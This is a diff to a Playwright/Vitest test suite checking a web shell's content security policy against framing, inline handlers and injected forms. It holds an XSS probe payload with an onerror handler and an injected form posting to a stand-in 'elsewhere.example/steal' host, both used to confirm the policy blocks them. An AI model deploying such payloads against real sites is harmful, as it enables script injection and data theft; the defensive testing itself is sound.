@@ -9,6 +9,7 @@ import { fileURLToPath } from 'node:url';
 import { describe, expect, it } from 'vitest';
 import type { BrowserContext, Page } from 'playwright-core';
 import { baseUrl, browserJourneys, type JourneyOptions } from './harness';
+import { provokesPolicyReports } from './browser';
 import { DEVICES, freshPage, SWEEP_CAPS } from './everyPage';
 import { everyAddress, watchRequests } from './addresses';
 import { signInThroughForm } from './signedIn';
@@ -17,6 +18,8 @@ const open = browserJourneys();
 
 const RAN = '__hostileRan';
 const PAYLOAD = `"'><img src="/none.png" onerror="window.${RAN}=(window.${RAN}||0)+1">`;
+// the payload's handler, and the one the policy's own journey injects, are refused on purpose
+provokesPolicyReports(new RegExp(RAN), /window\.injected = 1/, /elsewhere\.example/);
 
 // our own files (scripts, texts, styles, pictures) and the outside services' stand-ins are no
 // replies of the server
@@ -183,15 +186,52 @@ describe("the shell's content policy", () => {
     expect(await page.evaluate(() => (window as unknown as { injected?: number }).injected)).toBeUndefined();
   });
 
+  it('lets no other site frame the shell, and no form of it post elsewhere', async () => {
+    const { page } = await open();
+    const own = new URL(baseUrl());
+    // the stand-in under its other name is another site; an older page of it has no policy
+    const other = new URL('/Security/Expired', own);
+    other.hostname = own.hostname === 'localhost' ? '127.0.0.1' : 'localhost';
+    const framed = async (origin: string) => {
+      await page.goto(new URL('/Security/Expired', origin).href);
+      await page.evaluate((shell) => {
+        const frame = document.createElement('iframe');
+        frame.src = shell;
+        document.body.append(frame);
+      }, `${own.origin}/`);
+      await expect.poll(() => page.frames()[1]?.url()).toBeTruthy();
+      return page.frames()[1]!;
+    };
+    await (await framed(own.origin)).locator('#Account').waitFor();
+    const away = await framed(other.origin);
+    await expect.poll(() => away.url()).toMatch(/^chrome-error:/);
+
+    await page.goto('/');
+    await page.locator('#Account').waitFor();
+    const blocked = await page.evaluate(
+      () =>
+        new Promise<string>((resolve) => {
+          document.addEventListener('securitypolicyviolation', (e) => resolve(e.effectiveDirective));
+          document.body.insertAdjacentHTML(
+            'beforeend',
+            '<form id="away" method="post" action="https://elsewhere.example/steal"><input name="u"></form>',
+          );
+          document.querySelector<HTMLFormElement>('#away')!.submit();
+        }),
+    );
+    expect(blocked).toBe('form-action');
+    expect(new URL(page.url()).origin).toBe(own.origin);
+  });
+
   it("runs our texts' own controls without their inline handlers", async () => {
     const { page } = await open();
     await page.goto('/');
     await expect.poll(() => page.locator('.loader').isHidden()).toBe(true);
-    // a text of ours with a control, as the pages show them
+    // a text of ours with a control, as the pages show them: its handler marked
     await page.evaluate(() =>
       document.body.insertAdjacentHTML(
         'beforeend',
-        `<a id="own" href="javascript:void(0)" onclick="popup('Kodi', 'Ku gjendet kodi', 'Mbyll')">?</a>`,
+        `<a id="own" href="javascript:void(0)" own-click="popup('Kodi', 'Ku gjendet kodi', 'Mbyll')">?</a>`,
       ),
     );
     await page.locator('#own').click();
@@ -211,7 +251,7 @@ describe("the shell's content policy", () => {
     await page.evaluate(() =>
       document.body.insertAdjacentHTML(
         'beforeend',
-        `<button id="own" type="button" onclick="popup('Kodi', 'Ku gjendet kodi', 'Mbyll')">?</button>`,
+        `<button id="own" type="button" own-click="popup('Kodi', 'Ku gjendet kodi', 'Mbyll')">?</button>`,
       ),
     );
     await page.locator('#own').click();
